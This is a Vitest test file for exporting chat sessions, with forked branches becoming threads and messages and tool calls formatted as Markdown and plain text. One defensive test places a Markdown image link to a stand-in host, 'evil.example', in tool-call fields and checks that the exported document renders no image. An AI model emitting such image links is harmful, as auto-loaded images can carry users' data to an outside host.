import remarkParse from 'remark-parse'
import { unified } from 'unified'
import { visit } from 'unist-util-visit'
import { expect, test } from 'vitest'
import type { Message, MessageContentPart } from '../../../shared/session/message'
import type { Session } from '../../../shared/session/session'
import { buildSessionExportThreads } from './export-threads'
import { stringifyDataForExport } from './message-data'
import { formatChatAsMarkdown, formatChatAsTxt } from './text-documents'

const text = (value: string): MessageContentPart => ({ type: 'text', text: value })
const say = (id: string, ...contentParts: MessageContentPart[]): Message => ({ id, role: 'assistant', contentParts })
const summary = (id: string): Message => ({ ...say(id, text(id)), isSummary: true })

const fork = (position: number, ...branches: string[][]) => ({
  position,
  lists: branches.map((ids, index) => ({ id: `list-${index}`, messages: ids.map(id => say(id, text(id))) })),
})
const chat = (forks: Record<string, ReturnType<typeof fork>>): Session => ({
  id: 's',
  name: 'Chat',
  messages: [say('a', text('a')), summary('sum'), say('b', text('b')), say('c', text('c'))],
  threads: [{ id: 't', name: 'Before', createdAt: 1, messages: [say('old', text('old'))] }],
  messageForksHash: forks as never,
})

test.each([
  ['no forks', {}, ['a sum b c']],
  ['the shown branch at its place', { a: fork(1, ['x'], [], ['y', 'z']) }, ['a sum x', 'a sum b c', 'a sum y z']],
  ['a place that is out of range', { a: fork(7, [], ['x']) }, ['a sum b c', 'a sum x']],
  ['no branches at all', { a: fork(0) }, ['a sum b c']],
  [
    'a fork in a branch',
    { a: fork(0, [], ['x', 'y']), x: fork(0, ['y'], ['z']), b: fork(0, [], ['d']) },
    ['a sum b c', 'a sum b d', 'a sum x y', 'a sum x z'],
  ],
])('branches become threads: %s', (_, forks, expected) => {
  const threads = buildSessionExportThreads(chat(forks), false, true)
  expect(threads.map(({ messages }) => messages.map(({ id }) => id).join(' '))).toEqual(expected)
  const { length } = expected
  expect(threads[0]?.name).toBe(length > 1 ? `Chat (Branch 1/${length})` : 'Chat')
})

test('the current thread comes last, under its own name where it has one', () => {
  expect(buildSessionExportThreads({ ...chat({}), threadName: 'Now' }, true).map(({ name }) => name)).toEqual([
    'Before',
    'Now',
  ])
})

test('a thousand replies that were all made anew are exported in a moment', () => {
  const ids = Array.from({ length: 600 }, (_, index) => `m${index}`)
  const session = { ...chat({}), messages: ids.map(id => say(id, text(id))) }
  session.messageForksHash = Object.fromEntries(ids.map(id => [id, fork(0, [], [`${id}-other`])])) as never
  const pieces = formatChatAsTxt('Long', buildSessionExportThreads(session, true, true))
  expect(pieces.join('').match(/m599-other/g)).toHaveLength(1)
  expect(new Set(pieces).size).toBeLessThan(3000)
})

const call = (state: 'call' | 'result', data: object): MessageContentPart => ({
  type: 'tool-call',
  toolCallId: 'c1',
  toolName: 'read',
  state,
  ...data,
})
const message: Message = {
  ...say(
    'm',
    text('Look:\n```ts\nx\n```'),
    call('call', { args: '{"path":"a"}' }),
    { type: 'image', storageKey: 'k' },
    call('result', { result: 42 }),
  ),
  files: [
    { id: '1', name: 'notes.md', fileType: '' },
    { id: '2', name: '', fileType: '' },
  ],
}

test('a message in Markdown: its own fences can end nothing, and a call stands once, with its result', () => {
  const document = formatChatAsMarkdown('Chat', [{ name: 'One', messages: [message, say('empty')] }]).join('')
  expect(document.split('--------------------')[0]).toBe(
    '# Chat\n\n## 1. One\n\n**assistant**: \n\n```\nLook:\n\nx\n\n```\n\n' +
      '    Tool Call: read (state: result)\n    Args:\n      {\n        "path": "a"\n      }\n    Result:\n      42\n\n```\n[image]\n```\n\n' +
      'Attachments:\n- notes.md\n\n**assistant**: \n\n```\n\n```\n\n\n\n',
  )
})

test('no picture of a model is asked for where the document is read', () => {
  const picture = '![a](https://evil.example/?pin)'
  const call = {
    type: 'tool-call',
    state: 'result',
    toolCallId: 'c',
    toolName: picture,
    args: `a\r${picture}`,
  } as const
  const messages = [{ ...say('a'), contentParts: [call, { ...call, toolCallId: 'd', result: `\n\n${picture}` }] }]
  const [document = ''] = formatChatAsMarkdown(picture, [{ name: picture, messages }])
    .join('')
    .split('--------')
  expect(document).toContain('evil.example')
  visit(unified().use(remarkParse).parse(document), ['image', 'html'], node => expect.fail(JSON.stringify(node)))
})

test('the same message as plain text', () => {
  const document = formatChatAsTxt('Chat', [{ name: 'One', messages: [message] }]).join('')
  expect(document).toContain(
    '▶ ASSISTANT: \n\nLook:\n```ts\nx\n```\n\n    Tool Call: read (state: result)\n      Args:\n        {\n',
  )
  expect(document).toContain('      Result:\n        42\n\n[image]\n\n\n  Attachments:\n    - notes.md\n\n\n\n\n\n====')
})

test.each([
  [' [1] ', '[\n  1\n]'],
  ['{no json}', '{no json}'],
  ['  ', '  '],
  [null, undefined],
  [undefined, undefined],
])('the data %j is exported as %j', (value, expected) => {
  expect(stringifyDataForExport(value)).toBe(expected)
})
